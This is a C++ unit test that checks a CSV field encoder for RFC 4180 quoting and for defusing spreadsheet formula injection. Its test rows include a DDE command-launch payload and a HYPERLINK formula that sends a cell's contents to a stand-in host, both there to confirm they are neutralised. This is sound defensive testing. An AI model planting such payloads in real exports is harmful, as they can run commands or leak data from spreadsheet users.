/*
 * Checks CsvField against pairs of input and expected field. A leading =, +, -, @, tab or CR gets
 * a ' first, and that prefixed text is then quoted too when it holds a comma, quote, CR or LF, as
 * the "\r=1" and HYPERLINK rows show; a ' or an = later in the text changes nothing.
 */
#include "csv_field.h"

#include <gtest/gtest.h>

#include <string_view>
#include <utility>

TEST(CsvField, QuotesWhatRfc4180RequiresAndDefusesFormulas) {
  const std::pair<std::string_view, std::string_view> cases[] = {
      {"", ""},
      {"Anna Berg", "Anna Berg"},
      {"Berg, Anna", "\"Berg, Anna\""},
      {"say \"hi\"", "\"say \"\"hi\"\"\""},
      {"two\r\nlines", "\"two\r\nlines\""},
      {"lone\rcr", "\"lone\rcr\""},
      {"J\xC3\xBCrgen", "J\xC3\xBCrgen"},
      {"=1+2", "'=1+2"},
      {"+49 30 1234567", "'+49 30 1234567"},
      {"-1", "'-1"},
      {"@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
      {"\t=1", "'\t=1"},
      {"\r=1", "\"'\r=1\""},
      {"=HYPERLINK(\"https://x.example/?d=\"&E3,\"Open\")",
       "\"'=HYPERLINK(\"\"https://x.example/?d=\"\"&E3,\"\"Open\"\")\""},
      {"a=1", "a=1"},
      {"'=1", "'=1"},
  };
  // Streaming the input names the failing row.
  for (const auto& [text, expected] : cases) EXPECT_EQ(CsvField(text), expected) << text;
}
